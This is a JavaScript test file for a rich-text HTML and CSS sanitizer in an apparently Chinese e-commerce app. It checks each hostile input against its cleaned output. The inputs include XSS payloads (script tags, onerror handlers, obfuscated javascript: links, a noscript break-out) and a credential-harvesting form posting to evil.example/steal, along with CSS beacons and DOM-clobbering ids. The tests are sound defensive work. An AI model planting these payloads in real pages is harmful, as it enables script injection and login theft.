// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { anchorTarget, cleanStyle, sanitizeHtml } from './richText'

// Each case compares the whole output string, so it also pins attribute order, what the hooks add
// and which text survives. The purifier works on jsdom's window, the default for the second
// parameter.
describe('sanitizeHtml', () => {
  // Rows are title, input and exact output. A tag off the list is not enough to lose its text; the
  // forbidden contents decide that. In the row of fields outside a form, the paragraph keeps "a",
  // while "1", "t" and "b" go with the option, textarea and button. The id "a b" fails the anchor
  // pattern on its space, so only the attribute is dropped. In the full-screen cover, width and
  // height stay because 100% is within the bound of 100, and the other properties are not on the
  // style list.
  it.each([
    ['scripts', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    ['event handlers', '<img src="/a.png" onerror="alert(1)">', '<img src="/a.png" loading="lazy">'],
    ['javascript: links', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['javascript: hidden by a tab and entities', '<a href="jav&#x09;ascript&colon;alert(1)">x</a>', '<a>x</a>'],
    ['vbscript: and data: links', '<a href="vbscript:msgbox(1)">x</a><a href="data:text/html,<script>alert(1)</script>">y</a>', '<a>x</a><a>y</a>'],
    ['svg and math', '<svg><script>1</script></svg><math></math>b', 'b'],
    ['iframes, objects and embeds', '<iframe src="//x"></iframe><object data="x.swf"></object><embed src="x.swf">c', 'c'],
    ['style and link elements', '<style>body{display:none}</style><link rel="stylesheet" href="//x/a.css">c', 'c'],
    ['a form that posts off-site, with its fields',
      '<form action="https://evil.example/steal" method="post"><input name="mobile" placeholder="手机号"><input type="password" name="password"><button>登录</button></form>',
      ''],
    ['fields and buttons outside a form', '<p>a<input value="x"><select><option>1</option></select><textarea>t</textarea><button formaction="https://evil.example">b</button></p>', '<p>a</p>'],
    ['dialogs and disclosure widgets', '<dialog open><p>请重新登录</p></dialog><details open><summary>s</summary>d</details>', ''],
    ['base, meta refresh and template', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><template><p>t</p></template>x', 'x'],
    ['media elements', '<video src="x.mp4" poster="//evil/p.png"></video><audio src="x.mp3"></audio>x', 'x'],
    ['ids and names that would shadow page globals or the app\'s elements, by keeping them under our prefix',
      '<img id="settings" name="cookie" src="/a.png"><p id="app">x</p><p id="a b">y</p>',
      '<img id="pl-rt-settings" name="pl-rt-cookie" src="/a.png" loading="lazy"><p id="pl-rt-app">x</p><p>y</p>'],
    ['classes that would borrow the app\'s overlay styles', '<div class="van-overlay van-popup">x</div>', '<div>x</div>'],
    ['data and aria attributes, ping and srcset', '<a href="https://x.example/" ping="https://evil/p" data-v-app="1" aria-hidden="true">x</a><img src="/a.png" srcset="//evil/b.png 2x">',
      '<a href="https://x.example/" target="_blank" rel="noopener noreferrer">x</a><img src="/a.png" loading="lazy">'],
    ['a target of its own', '<a href="#top" target="_top">x</a>', '<a href="#top">x</a>'],
    ['a full-screen fixed cover', '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:#fff">x</div>', '<div style="width: 100%; height: 100%">x</div>'],
    ['a markup break-out in a noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', '<p></p>'],
  ])('removes %s', (_, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected)
  })

  it('keeps what descriptions are written with', () => {
    // This text must already be in the form the cleaner writes, or the comparison fails: styles as
    // "name: value" joined by "; ", and tables with an explicit tbody, which the HTML parser would
    // otherwise insert.
    const html = '<h2>规格</h2><p style="text-align: center; color: #e86a92"><strong>精华</strong> <em>30ml</em></p>'
      + '<ul><li>一</li></ul><ol><li>二</li></ol>'
      + '<table><thead><tr><th colspan="2">成分</th></tr></thead><tbody><tr><td>水</td><td>90%</td></tr></tbody></table>'
      + '<p><img src="/media/desc/3-1.svg" alt="精华" width="750"></p><p><a href="tel:4001234567">客服</a></p>'
    // Only two differences from the input are allowed, both added by the hook that runs after the
    // attributes are cleaned. A tel: link does not start with "#", so it gets target and rel just
    // as a web link does.
    expect(sanitizeHtml(html)).toBe(html
      .replace('alt="精华" width="750">', 'alt="精华" width="750" loading="lazy">')
      .replace('<a href="tel:4001234567">', '<a href="tel:4001234567" target="_blank" rel="noopener noreferrer">'))
  })

  it('sends links outside the app without a referrer and keeps anchors in place', () => {
    expect(sanitizeHtml('<a href="https://x.example/">x</a><a href="#s2">y</a>')).toBe(
      '<a href="https://x.example/" target="_blank" rel="noopener noreferrer">x</a><a href="#s2">y</a>',
    )
  })
})

describe('in-text anchors', () => {
  it('a link to "#x" leads to the element the text named x, by id or by an anchor\'s name, and to nothing of the page', () => {
    // The page's own element sits outside root, so a lookup limited to root cannot reach it.
    document.body.innerHTML = '<p id="app">page</p><div id="root"></div>'
    const root = document.getElementById('root')!
    // After cleaning, the targets are called pl-rt-more, pl-rt-二 and pl-rt-x.y; the pattern admits
    // letters of any script as well as the dot.
    root.innerHTML = sanitizeHtml('<a href="#more">阅读延伸</a><h3 id="more">延伸阅读</h3><a name="二">b</a><p id="x.y">c</p>')
    // "%E4%BA%8C" is decoded to 二 before the prefix is put on. The id x.y is found because names
    // are compared as strings; in a selector its dot would start a class.
    expect([anchorTarget(root, '#more')?.textContent, anchorTarget(root, '#%E4%BA%8C')?.textContent, anchorTarget(root, '#x.y')?.textContent])
      .toEqual(['延伸阅读', 'b', 'c'])
    // "#app" looks for pl-rt-app, which the text does not have, and a bare "#" is too short to
    // name anything. A link that already carries the prefix gets it twice, pl-rt-pl-rt-more, and
    // so finds nothing.
    expect([anchorTarget(root, '#app'), anchorTarget(root, '#'), anchorTarget(root, '#pl-rt-more')]).toEqual([null, null, null])
    expect(document.getElementById('app')!.textContent).toBe('page')
  })
})

describe('cleanStyle', () => {
  // Sizes are turned into px before they are compared: 40vw is 40 × 4.3 = 172, over the 48 allowed
  // for a font, while 2em is 2 × 16 = 32 and stays. A bare number passes only for line-height up
  // to 4, or when it is 0. Colours are taken out first; otherwise the 999999 in the border's
  // colour would count as a bare size and lose the declaration.
  it.each([
    ['position and stacking', 'position: absolute; z-index: 10; color: red', 'color: red'],
    ['pictures fetched from style', 'background-image: url(https://evil.example/t.png); background: url(//x)', ''],
    ['a url hidden in an allowed property', 'color: url(x); width: calc(100% - url(x))', ''],
    ['old script expressions', 'width: expression(alert(1))', ''],
    ['escapes in the property name', 'posit\\69on: fixed; color: blue', 'color: blue'],
    ['escapes and comments in the value', 'color: r\\65 d; width: 10px/**/', ''],
    ['quotes and importance', 'font-size: "x"; color: red !important', ''],
    ['negative margins that pull text over the page', 'margin-top: -2000px; margin: 0 -10px; margin-left: 4px', 'margin-left: 4px'],
    ['transforms, opacity, display and pointer tricks', 'transform: scale(9); opacity: 0; display: none; pointer-events: none', ''],
    ['sizes beyond what a phone page can hold', 'font-size: 999999px; font-size: 1e6px; font-size: 40vw; line-height: 500; width: 99999px; padding: 0 9000px; color: red',
      'color: red'],
    ['sizes within bounds, colours not read as sizes', 'font-size: 2em; font-size: 150%; line-height: 1.8; margin: 0 0 8px; width: 100%; border: 1px solid #999999',
      'font-size: 2em; font-size: 150%; line-height: 1.8; margin: 0 0 8px; width: 100%; border: 1px solid #999999'],
    ['colour functions and sizes', 'color: rgba(232, 106, 146, 0.8); font-size: 14px; font-weight: bold; padding: 0 1em',
      'color: rgba(232, 106, 146, 0.8); font-size: 14px; font-weight: bold; padding: 0 1em'],
  ])('%s', (_, style, expected) => {
    // Kept declarations stay in their order, repeats included; an empty result makes sanitizeHtml
    // drop the style attribute.
    expect(cleanStyle(style)).toBe(expected)
  })
})
